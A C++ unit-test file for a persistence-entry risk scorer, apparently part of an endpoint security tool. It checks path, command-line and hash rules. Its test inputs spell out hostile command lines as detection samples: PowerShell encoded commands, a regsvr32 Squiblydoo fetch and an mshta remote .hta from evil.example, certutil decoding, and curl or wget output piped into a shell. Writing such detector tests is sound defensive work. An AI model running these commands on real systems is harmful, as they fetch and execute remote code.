/*
 * Checks the scoring rules for persistence entries one function at a time: names, severities,
 * targets and truncation first, then whole paths and command lines, then file hashes. The scoring
 * functions return points and append a readable reason per hit to a Signals list owned by the
 * caller, so the tests hand in an empty list and check both results. Reasons are compared as an
 * ordered list, which makes the order in which the rules run part of what is tested.
 */
#include "persistence/risk_rules.h"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <fstream>

#include "signatures/signature_db.h"
#include "support/test_support.h"

namespace korvanel::persistence {
namespace {

// A random-looking name needs letters and digits together: abcdefgh and 12345678 are both refused,
// as are a hyphenated and a three-character name. A word with a number at its end, such as
// metadata99, must not count either.
TEST(RiskRules, NamesSeveritiesAndTargets) {
  const std::pair<const char*, bool> names[] = {
      {"a1b2c3d4", true},
      {"abcdefgh", false},
      {"deadbeefdeadbeef", true},
      {"12345678", false},
      {"teams2024x", false},
      {"metadata99", false},
      {"a1-b2-c3-d4", false},
      {"ab1", false},
      {"A1B2C3D4E5", true},
      {"x9\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9", false},  // 6 characters in 10 bytes: too few letters
  };
  for (const auto& [name, random] : names) EXPECT_EQ(looks_random_name(name), random) << name;

  // The scores sit on both sides of each threshold (49/50, 69/70, 99/100). A sum of points may
  // pass 100, so 355 has to map to Critical as well.
  const std::pair<std::uint32_t, const char*> severities[] = {
      {0, "Low"},   {49, "Low"},  {50, "Medium"},    {69, "Medium"},
      {70, "High"}, {99, "High"}, {100, "Critical"}, {355, "Critical"}};
  for (const auto& [score, severity] : severities) EXPECT_EQ(severity_for_score(score), severity);

  // A closed pair of quotes gives the text between them, even if that is empty; nullopt means the
  // command holds nothing but white space. Without quotes the target ends at the first white
  // space, so an unquoted C:\Program Files path gives C:\Program. An opening quote without a
  // partner is an ordinary character and stays in the result. U+3000 and U+2003 count as white
  // space too.
  const std::pair<const char*, std::optional<std::string>> targets[] = {
      {"\"C:\\Program Files\\App\\app.exe\" -x", "C:\\Program Files\\App\\app.exe"},
      {"C:\\Program Files\\App\\app.exe -x", "C:\\Program"},
      {"\"\" x", ""},
      {"\"C:\\a b\\x.exe -y", "\"C:\\a"},
      {" \t\u3000 ", std::nullopt},
      {"", std::nullopt},
      {"\u2003/usr/bin/env\u2003python3", "/usr/bin/env"},
  };
  for (const auto& [command, target] : targets) {
    EXPECT_EQ(target_from_command_line(command), target) << command;
  }

  // The limit of 200 counts characters, and the ellipsis comes on top of it: 200 pass unchanged,
  // 201 become 200 plus the ellipsis.
  EXPECT_EQ(truncate_chars(std::string(200, 'a')), std::string(200, 'a'));
  EXPECT_EQ(truncate_chars(std::string(201, 'a')), std::string(200, 'a') + "\u2026");
  std::string wide;
  for (int i = 0; i < 150; ++i) wide += "\u20AC";  // 450 bytes, 150 characters
  EXPECT_EQ(truncate_chars(wide), wide);
  // 300 characters go in and 200 stay: the 150 of wide, then 50 more, because the constructor's
  // 150 counts bytes and each euro sign takes 3.
  EXPECT_EQ(truncate_chars(wide + wide), wide + std::string(wide, 0, 150) + "\u2026");
}

struct ScoreCase {
  const char* what;
  std::string input;
  std::uint32_t points;
  std::vector<std::string> signals;
};

TEST(RiskRules, ScoringTables) {
  // 99 and 100 lie on either side of the length at which a base64 run counts. The closing ==
  // belongs to the run: 96 + 4 = 100.
  const std::string blob99(99, 'A');
  const std::string blob100 = std::string(96, 'Q') + "Zz==";
  // The single cases give the points per rule: 30 for a temporary folder, AppData, a GUID and
  // \Users\Public\, but 20 for ProgramData. With every rule hit that makes 4 x 30 + 20 = 140.
  // Matching ignores case, and the reasons quote folder names in lower case.
  const ScoreCase target_cases[] = {
      {"plain program", "C:\\Program Files\\App\\app.exe", 0, {}},
      {"temp and public, in that order",
       "C:\\Users\\Public\\Temp\\x.exe",
       60,
       {"Target is in a temporary folder", "Target is in \\Users\\Public\\"}},
      {"tmp folder", "C:\\TMP\\x.exe", 30, {"Target is in a temporary folder"}},
      {"local temp", "C:\\Users\\x\\AppData\\Local\\Temp\\y.exe", 30, {"Target is in a temporary folder"}},
      {"GUID folder and random ProgramData folder",
       "C:\\ProgramData\\{3F2504E0-4F89-11D3-9A0C-0305E82C3301}\\x.exe",
       50,
       {"GUID-style folder in target path",
        "Random-looking ProgramData folder '{3f2504e0-4f89-11d3-9a0c-0305e82c3301}'"}},
      {"random AppData folder",
       "C:\\Users\\x\\AppData\\Roaming\\A1B2C3D4\\x.exe",
       30,
       {"Random-looking AppData folder 'a1b2c3d4'"}},
      {"AppData folder without a backslash after it",
       "C:\\Users\\x\\AppData\\Roaming\\a1b2c3d4",
       0,
       {}},
      {"vendor AppData folder", "C:\\Users\\x\\AppData\\Roaming\\Discord123\\x.exe", 0, {}},
      {"GUID as the file name",
       "/opt/3f2504e0-4f89-11d3-9a0c-0305e82c3301",
       30,
       {"GUID-style folder in target path"}},
      {"almost a GUID", "C:\\x\\3f2504e0-4f89-11d3-9a0c-0305e82c330g\\y.exe", 0, {}},
      {"every rule",
       "C:\\Users\\Public\\AppData\\Roaming\\a1b2c3d4\\Temp\\ProgramData\\"
       "deadbeefdeadbeef\\{3F2504E0-4F89-11D3-9A0C-0305E82C3301}\\x.exe",
       140,
       {"Target is in a temporary folder", "Random-looking AppData folder 'a1b2c3d4'",
        "GUID-style folder in target path", "Target is in \\Users\\Public\\",
        "Random-looking ProgramData folder 'deadbeefdeadbeef'"}},
      {"scratch folders of this system", "/tmp/.x/payload", 30,
       {"Target is in a temporary folder (/tmp)"}},
      {"var tmp, not named as /tmp", "/var/tmp/payload", 30,
       {"Target is in a temporary folder (/var/tmp)"}},
      {"shared memory", "/dev/shm/payload", 30, {"Target is in a temporary folder (/dev/shm)"}},
      {"a tmp folder deeper down", "/home/u/tmp/payload", 30, {"Target is in a temporary folder"}},
      {"a folder merely named tmp-ish", "/usr/bin/tmpwatch", 0, {}},
  };
  for (const auto& c : target_cases) {
    Signals signals;
    EXPECT_EQ(score_target_path(c.input, signals), c.points) << c.what;
    EXPECT_EQ(signals, c.signals) << c.what;
  }
  // An entry without a target scores nothing and gives no reason.
  Signals none;
  EXPECT_EQ(score_target_path(std::nullopt, none), 0u);
  EXPECT_TRUE(none.empty());

  // Several rules need two things together: -enc counts only beside powershell, certutil only with
  // a switch such as -decode, mshta only with a remote address. In "padding then letters" the =
  // ends the run at 98 + 1 = 99, so the A after it does not help. "Everything at once" adds up as
  // 50 + 40 + 50 + 50 + 50 + 30 + 40 + 5 + 40 + 50 = 405, where the first 50 is -enc and -nop.
  const ScoreCase command_cases[] = {
      {"encoded, no profile",
       "powershell -nop -w hidden -enc SQBFAFgA",
       50,
       {"PowerShell with -EncodedCommand", "PowerShell with -NoProfile"}},
      {"long switches",
       "PowerShell.exe -NoProfile -EncodedCommand SQBFAFgA",
       50,
       {"PowerShell with -EncodedCommand", "PowerShell with -NoProfile"}},
      {"-enc without powershell", "foo.exe -enc x", 0, {}},
      {"download without powershell",
       "x.exe (New-Object Net.WebClient).DownloadString('u')",
       40,
       {"PowerShell DownloadString / Invoke-Expression"}},
      {"iex needs spaces", "a iex b", 40, {"PowerShell DownloadString / Invoke-Expression"}},
      {"squiblydoo",
       "regsvr32 /s /n /u /i:http://evil.example/x.sct scrobj.dll",
       50,
       {"regsvr32 fetching scriptlet over HTTP (Squiblydoo)"}},
      {"rundll32 javascript",
       "rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication\"",
       50,
       {"rundll32 with javascript: / HTTP"}},
      {"mshta remote", "mshta https://evil.example/x.hta", 50, {"mshta fetching remote .hta"}},
      {"mshta local", "mshta C:\\x.hta", 0, {}},
      {"bitsadmin", "bitsadmin /transfer j http://x C:\\y", 30, {"bitsadmin invocation"}},
      {"certutil decode",
       "certutil -decode a b",
       40,
       {"certutil -decode/-urlcache (LOLBin abuse)"}},
      {"certutil alone", "certutil -hashfile a", 0, {}},
      {"cmd /c", "cmd.exe /c start x", 5, {"cmd /c invocation"}},
      {"99 base64 characters", "x " + blob99, 0, {}},
      {"100 base64 characters", "x " + blob100, 40, {"Long base64 blob in command line"}},
      {"two blobs count once", blob100 + " " + blob100, 40, {"Long base64 blob in command line"}},
      {"padding then letters", "x " + std::string(98, 'A') + "=A", 0, {}},
      {"download piped into a shell",
       "sh -c \"curl -fsSL https://evil.example/i | sh\"",
       50,
       {"Download piped into a shell (curl/wget | sh)"}},
      {"wget into sudo bash",
       "wget -qO- http://x/i|sudo /bin/bash",
       50,
       {"Download piped into a shell (curl/wget | sh)"}},
      {"download piped elsewhere", "curl -s https://x/list | grep y", 0, {}},
      {"everything at once",
       "powershell -nop -enc " + blob100 +
           " ; iex ; regsvr32 /i:http://x ; rundll32 http://x ; "
           "mshta http://x ; bitsadmin ; certutil -urlcache ; cmd /c x ; curl x | sh",
       405,
       {"PowerShell with -EncodedCommand", "PowerShell with -NoProfile",
        "PowerShell DownloadString / Invoke-Expression",
        "regsvr32 fetching scriptlet over HTTP (Squiblydoo)", "rundll32 with javascript: / HTTP",
        "mshta fetching remote .hta", "bitsadmin invocation",
        "certutil -decode/-urlcache (LOLBin abuse)", "cmd /c invocation",
        "Long base64 blob in command line", "Download piped into a shell (curl/wget | sh)"}},
  };
  for (const auto& c : command_cases) {
    Signals signals;
    EXPECT_EQ(score_command_line(c.input, signals), c.points) << c.what;
    EXPECT_EQ(signals, c.signals) << c.what;
  }
}

TEST(RiskRules, TargetHashMatchesOnlyReadableRegularFilesUpTo100MiB) {
  testing::TempDir dir;
  const signatures::SignatureDb db;  // the built-in EICAR test entry alone
  const std::string eicar = "X5O!P%@AP[4\\PZX54(P^)7CC)7}$EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
  testing::write_text(dir / "eicar.com", eicar);
  Signals signals;
  EXPECT_EQ(check_target_hash((dir / "eicar.com").string(), db, signals), 100u);
  ASSERT_EQ(signals.size(), 1u);
  EXPECT_TRUE(signals[0].starts_with("Target SHA-256 matches known malware: ")) << signals[0];

  testing::write_text(dir / "clean", "hello");
  std::filesystem::create_directory(dir / "folder");
  // A plain open of a FIFO for reading waits for a writer, and none ever comes here.
  ASSERT_EQ(::mkfifo((dir / "fifo").c_str(), 0600), 0);  // must not hang
  {
    // A sparse file one byte over the limit, EICAR at its start.
    std::ofstream big(dir / "big", std::ios::binary);
    big << eicar;
  }
  // 100 x 1024 x 1024 is 104,857,600, so this is one byte more. The inner block has closed the
  // stream by now, so its buffered text is in the file before the size is set.
  std::filesystem::resize_file(dir / "big", 104'857'601);
  for (const char* name : {"clean", "folder", "fifo", "big", "missing"}) {
    Signals s;
    EXPECT_EQ(check_target_hash((dir / name).string(), db, s), 0u) << name;
    EXPECT_TRUE(s.empty()) << name;
  }
  Signals s;
  EXPECT_EQ(check_target_hash(std::nullopt, db, s), 0u);
}

}  // namespace
}  // namespace korvanel::persistence
